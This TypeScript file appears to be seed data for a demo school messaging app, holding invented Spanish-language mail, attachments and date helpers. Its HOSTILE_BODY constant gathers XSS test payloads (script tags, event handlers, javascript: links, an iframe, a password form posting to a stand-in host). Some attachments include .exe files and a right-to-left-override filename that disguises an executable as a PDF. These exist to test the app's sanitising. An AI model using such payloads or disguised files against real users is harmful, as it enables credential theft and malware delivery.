// The demo school's mail: what the teacher (docente, 301) and the guardian
// (acudiente, 81) find in their folders. Dates are relative to the back
// end's clock, so the mail always falls inside the app's date window (one
// message is kept outside it on purpose).

import { drawPdf, drawSchoolyardPng, drawTimetablePng } from './mailFiles';
import { atSchoolTime, pad2, schoolClock, schoolTimestamp } from './dates';

export const TEACHER = 301;
export const GUARDIAN = 81;

interface Person {
  userId: number;
  name: string;
  lastName: string;
  profileId: number;
}

const people: Record<string, Person> = {
  rector: { userId: 901, name: 'Ricardo Alberto', lastName: 'Peña Villegas', profileId: 5 },
  secretaria: { userId: 902, name: 'Martha Lucía', lastName: 'Acosta Ríos', profileId: 5 },
  coordinadora: { userId: 904, name: 'Beatriz Elena', lastName: 'Cano Duarte', profileId: 5 },
  convivencia: { userId: 905, name: 'Óscar Iván', lastName: 'Pineda Rueda', profileId: 5 },
  transporte: { userId: 906, name: 'Rubén Darío', lastName: 'Arias Mesa', profileId: 17 },
  laura: { userId: 620, name: 'Laura Camila', lastName: 'Herrera Castro', profileId: 4 },
  docente: { userId: TEACHER, name: 'Carlos Andrés', lastName: 'Martínez Pérez', profileId: 4 },
  acudiente: { userId: GUARDIAN, name: 'María Fernanda', lastName: 'Gómez Rojas', profileId: 3 },
};

function fullName(person: Person): string {
  return `${person.name} ${person.lastName}`;
}

export type AttachmentFile = 'circular' | 'actaA' | 'actaB' | 'timetable' | 'schoolyard' | 'program' | 'missing';

export interface MailAttachment {
  id: number;
  fileName: string;
  mimeType: string;
  file: AttachmentFile;
}

export interface MailRecipient {
  userId: number;
  name: string;
  lastName: string;
  profileId: number;
  groupId: string | null;
  codes: [number | null, number | null, number | null, number | null];
}

/** When a message was sent: minutes before now, or a day before today at a clock time. */
export type SentAt = { minutesAgo: number } | { daysAgo: number; at: string } | { outsideWindow: true } | { atTime: number };

export interface MailMessage {
  id: number;
  sender: Person;
  recipients: MailRecipient[];
  subject: string;
  /** The start of the body as the editor saved it: with HTML character references. */
  summary: string;
  body: string;
  sent: SentAt;
  attachments: MailAttachment[];
  priority: number;
  parentMessageId: number | null;
  /** Recipients who had read it before the demo started. */
  readBy: number[];
  /** Recipients who had moved it to their trash before the demo started. */
  trashedBy: number[];
}

/** The course groups of the directory, by course: a guardian addressed through one hears about the child in it. */
export const courseCodes: Record<string, MailRecipient['codes']> = {
  'Sexto A': [6, 1, 2027, null],
  'Tercero B': [3, 2, 2027, null],
  'Quinto A': [5, 1, 2027, 1],
};

function recipient(person: Person, groupId: string | null = null, codes: MailRecipient['codes'] = [null, null, null, null]): MailRecipient {
  return { userId: person.userId, name: person.name, lastName: person.lastName, profileId: person.profileId, groupId, codes };
}

// Thirty made-up pupils of Sexto A, for a message to the whole course.
const sextoA: MailRecipient[] = Array.from({ length: 30 }, (_, n) => ({
  userId: 2000 + n,
  name: ['Alejandro', 'Camila', 'Daniel', 'Isabella', 'Juan Pablo', 'Mariana'][n % 6],
  lastName: ['Rodríguez', 'Martínez', 'García', 'López', 'González'][n % 5],
  profileId: 2,
  groupId: 'CUR',
  codes: [6, 1, 2027, null],
}));

let nextAttachmentId = 7001;
function attachment(fileName: string, mimeType: string, file: AttachmentFile): MailAttachment {
  const entry = { id: nextAttachmentId, fileName, mimeType, file };
  nextAttachmentId += 1;
  return entry;
}

const gradesTable = `
<table border="1" style="width: 896px;">
  <tbody>
    <tr><th>Asignatura</th><th>Primer periodo</th><th>Segundo periodo</th></tr>
    <tr><td>Matemáticas</td><td>4.5</td><td>4.2</td></tr>
    <tr><td>Lengua Castellana</td><td>3.9</td><td>4.4</td></tr>
    <tr><td>Ciencias Naturales</td><td>4.8</td><td>4.6</td></tr>
  </tbody>
</table>`;

const scheduleTable = `
<table>
  <tr><td><b>Hora</b></td><td><b>Actividad</b></td></tr>
  <tr><td>7:00</td><td>Acto de bienvenida</td></tr>
  <tr><td>8:30</td><td>Presentación de proyectos de aula</td></tr>
  <tr><td>10:00</td><td>Muestra artística, ver <a href="https://colegiolosandes.example/feria">programa</a></td></tr>
</table>`;

/** A body that tries everything a message must never do on the reader's device. */
export const HOSTILE_BODY = `
<p>Estimado docente: revise el documento adjunto antes del viernes.</p>
<script>window.__mensajeHostil = 'script';</script>
<p><img src="https://rastreo.example/pixel.png" onerror="window.__mensajeHostil = 'onerror'" onload="window.__mensajeHostil = 'onload'" alt="logo"></p>
<p><a href="javascript:window.__mensajeHostil = 'enlace'">Abrir el documento</a></p>
<p onclick="window.__mensajeHostil = 'onclick'" style="position: fixed; top: 0; background: url(https://rastreo.example/fondo.png)">Texto con manejadores</p>
<iframe src="https://rastreo.example/marco"></iframe>
<form action="https://rastreo.example/robo" method="post"><input name="clave" placeholder="Contraseña"><button type="submit">Confirmar</button></form>
<table><tr><td>Celda<script>window.__mensajeHostil = 'tabla';</script></td><td><a href="javascript:window.__mensajeHostil = 'tabla-enlace'">Ver</a></td></tr></table>
<p>Atentamente, Coordinación.</p>`;

const handWritten: MailMessage[] = [
  {
    id: 5001,
    sender: people.rector,
    recipients: [recipient(people.docente, 'DOC', [10, 2, null, null]), recipient(people.acudiente, 'CUR', [6, 1, 2027, null])],
    subject: 'Circular de inicio del segundo semestre',
    summary: 'Se&ntilde;ores padres de familia &amp; docentes: les damos la bienvenida al segundo semestre del a&ntilde;o.&nbsp;',
    body:
      '<p>Señores padres de familia y docentes:</p><p>Les damos la <b>bienvenida</b> al segundo semestre. Encuentren adjunta la circular con el calendario de actividades.</p>' +
      '<p>Más información en <a href="https://colegiolosandes.example/circulares">la página del colegio</a> o escribiendo a <a href="mailto:rectoria@colegiolosandes.example">rectoría</a>.</p>',
    sent: { minutesAgo: 35 },
    attachments: [attachment('Circular_rectoria.pdf', 'application/pdf', 'circular')],
    priority: 2,
    parentMessageId: null,
    readBy: [],
    trashedBy: [],
  },
  {
    id: 5002,
    sender: people.coordinadora,
    recipients: [recipient(people.docente)],
    subject: 'Consolidado de notas del primer periodo',
    summary: 'Adjunto el consolidado de calificaci&oacute;n por asignatura &lt;br&gt;para revisi&oacute;n.',
    body: `<p>Profesor Carlos, le comparto el consolidado de notas para su revisión:</p>${gradesTable}<p>Por favor confirme antes del jueves.</p>`,
    sent: { daysAgo: 1, at: '16:20' },
    attachments: [],
    priority: 1,
    parentMessageId: null,
    readBy: [],
    trashedBy: [],
  },
  {
    id: 5003,
    sender: people.secretaria,
    recipients: [recipient(people.docente), recipient(people.acudiente, 'CUR', courseCodes['Sexto A'])],
    subject: 'Horario de la semana cultural',
    summary: 'Programaci&oacute;n de la semana cultural: actos, muestras art&iacute;sticas y exposici&oacute;n de proyectos.',
    body: `<p>Compartimos la programación de la semana cultural:</p>${scheduleTable}<p>Adjuntamos el horario en imagen.</p>`,
    sent: { daysAgo: 2, at: '10:05' },
    attachments: [attachment('horario_semana_cultural.png', 'image/png', 'timetable')],
    priority: 1,
    parentMessageId: null,
    readBy: [TEACHER],
    trashedBy: [],
  },
  {
    id: 5004,
    sender: people.convivencia,
    recipients: [recipient(people.docente)],
    subject: 'Revisión de documento de convivencia',
    summary: 'Estimado docente: revise el documento adjunto antes del viernes.',
    body: HOSTILE_BODY,
    sent: { daysAgo: 3, at: '09:40' },
    // A program file alone: the message keeps its paperclip but offers nothing to download.
    attachments: [attachment('actualizacion.exe', 'application/x-msdownload', 'program')],
    priority: 1,
    parentMessageId: null,
    readBy: [],
    trashedBy: [],
  },
  {
    id: 5005,
    sender: people.rector,
    recipients: [recipient(people.docente)],
    subject: 'Actas del consejo académico',
    summary: 'Adjunto las dos actas de la reuni&oacute;n del consejo acad&eacute;mico.',
    body: '<p>Adjunto las actas de las dos sesiones del consejo académico. Ambas llegaron con el mismo nombre de archivo.</p>',
    sent: { daysAgo: 4, at: '14:15' },
    attachments: [
      attachment('acta.pdf', 'application/pdf', 'actaA'),
      attachment('acta.pdf', 'application/pdf', 'actaB'),
      attachment('instalador.exe', 'application/x-msdownload', 'program'),
      attachment('foto_patio.png', 'image/png', 'schoolyard'),
    ],
    priority: 1,
    parentMessageId: null,
    readBy: [TEACHER],
    trashedBy: [],
  },
  {
    id: 5006,
    sender: people.transporte,
    recipients: [recipient(people.docente), recipient(people.acudiente, 'CUR', courseCodes['Sexto A'])],
    subject: 'Cambio de ruta escolar',
    summary: 'A partir del lunes la ruta 3 sale quince minutos m&aacute;s temprano.',
    body: '<p>A partir del lunes la ruta 3 sale <strong>quince minutos</strong> más temprano.</p><ul><li>Paradero 1: 6:10</li><li>Paradero 2: 6:25</li></ul>',
    sent: { daysAgo: 6, at: '07:30' },
    attachments: [attachment('programa_rutas.pdf', 'application/pdf', 'missing')],
    priority: 1,
    parentMessageId: null,
    readBy: [],
    trashedBy: [],
  },
  {
    id: 5007,
    sender: people.acudiente,
    recipients: [recipient(people.docente)],
    subject: 'Excusa por inasistencia de Santiago',
    summary: 'Profesor, Santiago no asisti&oacute; el martes por una cita m&eacute;dica.',
    body: '<p>Profesor, Santiago no asistió el martes por una cita médica. Adjunto la constancia.</p>',
    sent: { daysAgo: 8, at: '18:45' },
    // The second name hides a program behind a direction mark: it reads as "...fdp.exe" reversed to look like a PDF.
    attachments: [attachment('constancia_medica.pdf', 'application/pdf', 'circular'), attachment('soporte\u202Efdp.exe', 'application/pdf', 'program')],
    priority: 1,
    parentMessageId: null,
    readBy: [TEACHER],
    trashedBy: [],
  },
  {
    id: 5008,
    sender: people.laura,
    recipients: [recipient(people.docente)],
    subject: 'RE: Proyecto de ciencias',
    summary: 'Con gusto participo en el proyecto. ¿Nos reunimos el mi&eacute;rcoles?',
    body: '<p>Con gusto participo en el proyecto. ¿Nos reunimos el miércoles en la sala de profesores?</p>',
    sent: { daysAgo: 9, at: '12:10' },
    attachments: [],
    priority: 1,
    parentMessageId: 5101,
    readBy: [],
    trashedBy: [],
  },
  {
    id: 5009,
    sender: people.rector,
    recipients: [recipient(people.docente), recipient(people.acudiente)],
    subject: 'Mensaje de fin del año anterior',
    summary: 'Este mensaje qued&oacute; fuera de la ventana de fechas.',
    body: '<p>Un mensaje antiguo, fuera de la ventana de fechas de la aplicación.</p>',
    sent: { outsideWindow: true },
    attachments: [],
    priority: 1,
    parentMessageId: null,
    readBy: [TEACHER, GUARDIAN],
    trashedBy: [],
  },
];

// The teacher's sent messages: to nobody, to one and two people, and to a whole course.
const sentByTeacher: MailMessage[] = [
  {
    id: 5101,
    sender: people.docente,
    recipients: [recipient(people.laura)],
    subject: 'Proyecto de ciencias',
    summary: 'Laura, ¿te interesa participar en el proyecto de ciencias?',
    body: '<p>Laura, ¿te interesa participar en el proyecto de ciencias con los cursos de sexto?</p>',
    sent: { daysAgo: 10, at: '08:00' },
    attachments: [],
    priority: 1,
    parentMessageId: null,
    readBy: [620],
    trashedBy: [],
  },
  {
    id: 5102,
    sender: people.docente,
    recipients: [recipient(people.acudiente), recipient(people.laura, 'CUR', courseCodes['Quinto A'])],
    subject: 'Reunión de seguimiento académico',
    summary: 'Les propongo una reuni&oacute;n de seguimiento el pr&oacute;ximo martes.',
    body: '<p>Les propongo una reunión de seguimiento el próximo martes a las 3:00 p. m.</p>',
    sent: { daysAgo: 1, at: '11:30' },
    attachments: [],
    priority: 1,
    parentMessageId: null,
    readBy: [GUARDIAN],
    trashedBy: [],
  },
  {
    id: 5103,
    sender: people.docente,
    recipients: [],
    subject: 'Borrador de guía de matemáticas',
    summary: 'Gu&iacute;a de ejercicios de fracciones.',
    body: '<p>Guía de ejercicios de fracciones para la próxima clase.</p>',
    sent: { daysAgo: 5, at: '17:00' },
    attachments: [attachment('guia_fracciones.pdf', 'application/pdf', 'circular')],
    priority: 1,
    parentMessageId: null,
    readBy: [],
    trashedBy: [],
  },
  {
    id: 5104,
    sender: people.docente,
    recipients: sextoA,
    subject: 'Tarea de matemáticas para Sexto A',
    summary: 'Resolver los ejercicios de la p&aacute;gina 42.',
    body: '<p>Resolver los ejercicios de la página 42 del libro.</p>',
    sent: { daysAgo: 3, at: '13:00' },
    attachments: [],
    priority: 1,
    parentMessageId: null,
    readBy: sextoA.slice(0, 12).map((entry) => entry.userId),
    trashedBy: [],
  },
];

const sentByGuardian: MailMessage[] = [
  {
    id: 5201,
    sender: people.acudiente,
    recipients: [recipient(people.coordinadora)],
    subject: 'Solicitud de certificado de estudios',
    summary: 'Solicito un certificado de estudios para Valentina.',
    body: '<p>Solicito un certificado de estudios para Valentina.</p>',
    sent: { daysAgo: 2, at: '19:20' },
    attachments: [],
    priority: 1,
    parentMessageId: null,
    readBy: [],
    trashedBy: [],
  },
];

const noticeSubjects = [
  'Recordatorio de entrega de planeaciones',
  'Jornada pedagógica del viernes',
  'Actualización del manual de convivencia',
  'Inscripciones a actividades extracurriculares',
  'Simulacro de evacuación',
  'Reunión de área',
  'Entrega de boletines',
  'Salida pedagógica al museo',
  'Campaña de reciclaje',
  'Izada de bandera',
  'Capacitación en la plataforma',
  'Día de la familia',
];

const noticeSenders = [people.coordinadora, people.secretaria, people.rector, people.convivencia];

/** Routine notices that fill the folders to a few pages. */
function notices(firstId: number, count: number, to: Person, options: { firstDay: number; readEvery: number; trashed?: boolean }): MailMessage[] {
  return Array.from({ length: count }, (_, n) => {
    const subject = `${noticeSubjects[n % noticeSubjects.length]}${n >= noticeSubjects.length ? ` (${Math.floor(n / noticeSubjects.length) + 1})` : ''}`;
    const sender = noticeSenders[n % noticeSenders.length];
    return {
      id: firstId + n,
      sender,
      recipients: [recipient(to)],
      subject,
      summary: `Informaci&oacute;n sobre: ${subject.toLowerCase()}. Por favor tenga en cuenta las fechas &amp; los horarios.`,
      body: `<p>${subject}.</p><p>Por favor tenga en cuenta las fechas y los horarios publicados en la cartelera.</p>`,
      sent: { daysAgo: options.firstDay + n * 3, at: `${pad2(7 + (n % 10))}:${pad2((n * 17) % 60)}` },
      attachments: [],
      priority: 1,
      parentMessageId: null,
      readBy: n % options.readEvery === 0 ? [] : [to.userId],
      trashedBy: options.trashed ? [to.userId] : [],
    };
  });
}

/** The demo account whose inbox holds a long list (the "bandeja" teacher). */
export const LARGE_INBOX_USER = 730;
export const LARGE_INBOX_SIZE = 5000;

const largeInboxOwner: Person = { userId: LARGE_INBOX_USER, name: 'Gloria Inés', lastName: 'Vargas Ruiz', profileId: 4 };

/** Five thousand routine notices spread over the last ten months, a third of them unread. */
function largeInbox(): MailMessage[] {
  return Array.from({ length: LARGE_INBOX_SIZE }, (_, n) => {
    const subject = `${noticeSubjects[n % noticeSubjects.length]} N.º ${n + 1}`;
    return {
      id: 100001 + n,
      sender: noticeSenders[n % noticeSenders.length],
      recipients: [recipient(largeInboxOwner)],
      subject,
      summary: `Aviso ${n + 1}: informaci&oacute;n sobre ${subject.toLowerCase()}.`,
      body: `<p>${subject}.</p><p>Por favor tenga en cuenta las fechas publicadas en la cartelera.</p>`,
      sent: { minutesAgo: 20 + n * 85 },
      attachments: [],
      priority: 1,
      parentMessageId: null,
      readBy: n % 3 === 0 ? [] : [LARGE_INBOX_USER],
      trashedBy: [],
    };
  });
}

export const mailMessages: readonly MailMessage[] = [
  ...handWritten,
  ...sentByTeacher,
  ...sentByGuardian,
  ...notices(5301, 24, people.docente, { firstDay: 11, readEvery: 3 }),
  ...notices(5401, 27, people.acudiente, { firstDay: 10, readEvery: 4 }),
  ...notices(5501, 12, people.docente, { firstDay: 7, readEvery: 2, trashed: true }),
  ...notices(5601, 4, people.acudiente, { firstDay: 12, readEvery: 2, trashed: true }),
  ...largeInbox(),
];

const messagesById = new Map(mailMessages.map((message) => [message.id, message]));

export function messageById(id: number): MailMessage | undefined {
  return messagesById.get(id);
}

// ---- dates ----------------------------------------------------------------

function localText(date: Date): string {
  return schoolTimestamp(date);
}

/**
 * The send time of a message, for the school's clock `now` (a fixed moment
 * of the running school, so times stay put between queries); day-and-hour
 * times are the school's wall clock.
 */
export function sendDateOf(message: MailMessage, now: Date): Date {
  const sent = message.sent;
  if ('minutesAgo' in sent) return new Date(now.getTime() - sent.minutesAgo * 60_000);
  const today = schoolClock(now);
  if ('outsideWindow' in sent) return atSchoolTime(today.year - 2, 12, 15, 9, 0, 0);
  // Sent while the demo runs: a fixed moment.
  if ('atTime' in sent) return new Date(sent.atTime);
  const [hours, minutes] = sent.at.split(':').map(Number);
  return atSchoolTime(today.year, today.month, today.day - sent.daysAgo, hours, minutes, 0);
}

export function sendDateText(message: MailMessage, now: Date): string {
  return localText(sendDateOf(message, now));
}

export function expirationDateText(message: MailMessage, now: Date): string {
  const sent = schoolClock(sendDateOf(message, now));
  return localText(atSchoolTime(sent.year, sent.month, sent.day + 30, sent.hours, sent.minutes));
}

export function timeText(date: Date): string {
  return localText(date);
}

// ---- files ------------------------------------------------------------------

const fileMakers: Record<Exclude<AttachmentFile, 'missing'>, () => { bytes: Uint8Array; contentType: string }> = {
  circular: () => ({
    bytes: drawPdf('Circular de Rectoría', [
      'Colegio Los Andes',
      'Calendario del segundo semestre:',
      '- Reunión de padres de familia: primera semana.',
      '- Semana cultural: tercera semana.',
      '- Entrega de boletines: última semana.',
    ]),
    contentType: 'application/pdf',
  }),
  actaA: () => ({ bytes: drawPdf('Acta del consejo académico N.º 1', ['Sesión ordinaria.', 'Asistentes: rector y jefes de área.']), contentType: 'application/pdf' }),
  actaB: () => ({ bytes: drawPdf('Acta del consejo académico N.º 2', ['Sesión extraordinaria.', 'Tema: promoción anticipada.']), contentType: 'application/pdf' }),
  timetable: () => ({ bytes: drawTimetablePng(), contentType: 'image/png' }),
  schoolyard: () => ({ bytes: drawSchoolyardPng(), contentType: 'image/png' }),
  program: () => ({ bytes: new Uint8Array([0x4d, 0x5a, 0x90, 0x00]), contentType: 'application/x-msdownload' }),
};

const drawnFiles = new Map<AttachmentFile, { bytes: Uint8Array; contentType: string }>();

/** The bytes of an attachment, or nothing when the school lost the file. */
export function attachmentFile(file: AttachmentFile): { bytes: Uint8Array; contentType: string } | null {
  if (file === 'missing') return null;
  let drawn = drawnFiles.get(file);
  if (!drawn) {
    drawn = fileMakers[file]();
    drawnFiles.set(file, drawn);
  }
  return drawn;
}

/** The path below "/api" that an attachment is served from. */
export function attachmentPath(messageId: number, attachmentId: number): string {
  return `/message-files/${messageId}/${attachmentId}`;
}

export const attachmentPathPattern = /^\/api\/message-files\/(\d+)\/(\d+)$/;

export function fullNameOf(message: MailMessage): string {
  return fullName(message.sender);
}
